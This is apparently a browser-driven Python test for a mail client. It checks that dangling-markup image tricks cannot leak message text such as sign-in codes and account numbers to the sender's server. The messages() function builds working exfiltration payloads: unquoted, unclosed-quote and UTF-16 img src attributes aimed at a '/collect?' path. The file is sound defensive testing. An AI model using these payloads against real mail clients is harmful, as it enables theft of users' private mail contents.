"""Pictures that would carry the message away, in the real window: the real envelark (a build
with the test hooks, so that the senders' picture server's outside name reaches the local HTTPS
server) against Dovecot, with mail whose picture addresses run on over the text after them: one
without quotes whose words are joined by no-break spaces, one written in UTF-16 with its quote
never closed, and one in an inline HTML part of a mixed message. Once its pictures are shown,
each message's frame asks the sender's server for its plain picture but never for an address
that holds any of the message's text, and the text around the picture is still shown. A
screenshot of each is left in the output folder."""

import base64
import email.utils
import json
import os
import sys
import urllib.parse

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from content_in_the_real_window import png  # noqa: E402
from real_window import (OPEN, PRESS, authorities, run_with_alice, screenshot,  # noqa: E402
                         wait_for)
from texts_in_the_real_window import ROWS  # noqa: E402
from webdriver import check  # noqa: E402


def headers(subject, name, content_type, encoding="8bit"):
    date = email.utils.formatdate(localtime=True)
    return (f"From: Bob <bob@example.org>\nTo: Alice <alice@example.org>\nSubject: {subject}\n"
            f"Date: {date}\nMessage-ID: <{name}@example.org>\nMIME-Version: 1.0\n"
            f"Content-Type: {content_type}\nContent-Transfer-Encoding: {encoding}\n")


def messages(origin):
    """Subject, the texts the frame shows, the words no request may carry, and the message.
    Each ends with a plain picture, so that the frame is known to have asked for its pictures
    once that one has been asked for."""
    # Browsers end an address without quotes at white space only, and a no-break space is none:
    # the words after it, up to the "<", would go along.
    run_on = (f"<p>Dear Alice,</p><img src={origin}/collect?code&nbsp;is&nbsp;731904"
              "&nbsp;for&nbsp;alice<b>Keep it to yourself.</b>"
              f'<p><img src="{origin}/plain/1.png" width="8" height="8"></p>')
    # A quote never closed runs on to the next quote of its kind, here in a later attribute.
    unclosed = (f"<p>Dear Alice,</p><img src='{origin}/collect?\n<p>Your sign-in code is 482615."
                "</p>\n<p title='greeting'>Regards from Bob.</p>"
                f'<p><img src="{origin}/plain/2.png" width="8" height="8"></p>')
    utf16 = base64.encodebytes(("\ufeff<html><body>" + unclosed + "</body></html>")
                               .encode("utf-16-le")).decode()
    inline = (f'<p>Hello Alice,</p><img src="{origin}/collect?\n<p>Account number 99017342.</p>'
              '\n<p class="closing">With thanks, Bob</p>'
              f'<p><img src="{origin}/plain/3.png" width="8" height="8"></p>')
    return [
        ("Your code", ["Dear Alice,", "Keep it to yourself."], ["731904", "alice", "code"], 1,
         headers("Your code", "run-on", "text/html; charset=utf-8") + "\n" + run_on + "\n"),
        ("Signing in", ["Dear Alice,", "Regards from Bob."], ["482615", "sign-in", "code"], 2,
         headers("Signing in", "utf-16", "text/html; charset=utf-16", "base64") + "\n" + utf16),
        ("Your account", ["Hello Alice,", "With thanks, Bob"], ["99017342", "account"], 3,
         headers("Your account", "inline", 'multipart/mixed; boundary="b1"')
         + "\n--b1\nContent-Type: text/html; charset=utf-8\nContent-Disposition: inline\n\n"
         + inline + "\n--b1\nContent-Type: text/plain; charset=utf-8; name=\"notes.txt\"\n"
         "Content-Disposition: attachment; filename=\"notes.txt\"\n\nNotes.\n--b1--\n"),
    ]


# The open message's frame: its text, its pictures' sources, and whether every picture in it has
# finished, loaded or not.
FRAME = """
const doc = document.querySelector('[data-reader-pane] iframe')?.contentDocument;
const pictures = doc?.body ? [...doc.querySelectorAll('img')] : [];
done(doc?.body ? { text: doc.body.textContent,
                   sources: pictures.map((img) => img.getAttribute('src') || ''),
                   settled: pictures.every((img) => img.complete) }
               : null);
"""


def picture_address(source):
    """The address a routed picture source stands for, in lower case; the source itself for any
    other."""
    prefix = "mailimage://"
    if not source.startswith(prefix):
        return source.lower()
    encoded = source[len(prefix):].split("/", 1)[-1].split("?", 1)[0]
    padded = encoded + "=" * (-len(encoded) % 4)
    return base64.urlsafe_b64decode(padded).decode("utf-8", "replace").lower()


def requests(servers):
    """The paths and queries the senders' server was asked for, decoded and in lower case."""
    return [urllib.parse.unquote(line).lower() for line in
            servers.ask("web-log")["log"].splitlines()]


def read_each(driver, servers, mail, output):
    subjects = [subject for subject, _, _, _, _ in mail]
    rows = wait_for(driver, ROWS, 60, lambda rows: all(s in (rows or []) for s in subjects))
    check("the list shows every message", sorted(rows or []), sorted(subjects))
    for subject, texts, words, number, _ in mail:
        check(f"{subject!r} is opened", wait_for(driver, OPEN, 20, bool, subject), True)
        plain = f"/plain/{number}.png"
        check(f"{subject!r} asks before showing pictures", wait_for(
            driver, PRESS, 20, bool, "[data-reader-pane]", "Show images"), True)
        wait_for(driver, FRAME, 20, lambda frame: bool(frame) and frame["settled"]
                 and any(plain in line for line in requests(servers)))
        frame = driver.run(FRAME) or {"text": "", "sources": [], "settled": False}
        screenshot(driver, output, f"leaks-{number}")
        asked = requests(servers)
        check(f"{subject!r} has its plain picture asked for", any(plain in line for line in asked),
              True)
        # The frame's own sources first: the back end would refuse most of these addresses on its
        # own, so only they show that the cleaning let none of them through.
        check(f"{subject!r} has no picture whose address holds its text",
              [address for address in map(picture_address, frame["sources"])
               if any(word in address for word in words)], [])
        check(f"{subject!r} sends none of its text to the sender's server",
              [line for line in asked if any(word in line for word in words)], [])
        check(f"{subject!r} still shows its text", [t for t in texts if t not in frame["text"]],
              [])


def main():
    state = {}

    def prepare(servers, work, env):
        where = servers.where
        picture = os.path.join(work, "plain.png")
        with open(picture, "wb") as out:
            out.write(png(8, 8))
        for number in (1, 2, 3):
            servers.ask("script " + json.dumps({
                "path": f"/plain/{number}.png", "headers": [["Content-Type", "image/png"]],
                "body_file": picture}))
        state["servers"] = servers
        state["mail"] = messages(f"https://{where['web_host']}:{where['web_port']}")
        for message in state["mail"]:
            servers.save(work, "INBOX", message[-1])
        env["ENVELARK_TEST_AUTHORITY"] = authorities(work, where, "web-authorities.pem", "web_ca")
        env["ENVELARK_TEST_CONNECT_TO"] = (
            f"{where['web_host']}:{where['web_port']}:127.0.0.1:{where['web_port']}")

    return run_with_alice("leaks", {}, lambda driver, output: read_each(
        driver, state["servers"], state["mail"], output), prepare)


if __name__ == "__main__":
    sys.exit(main())
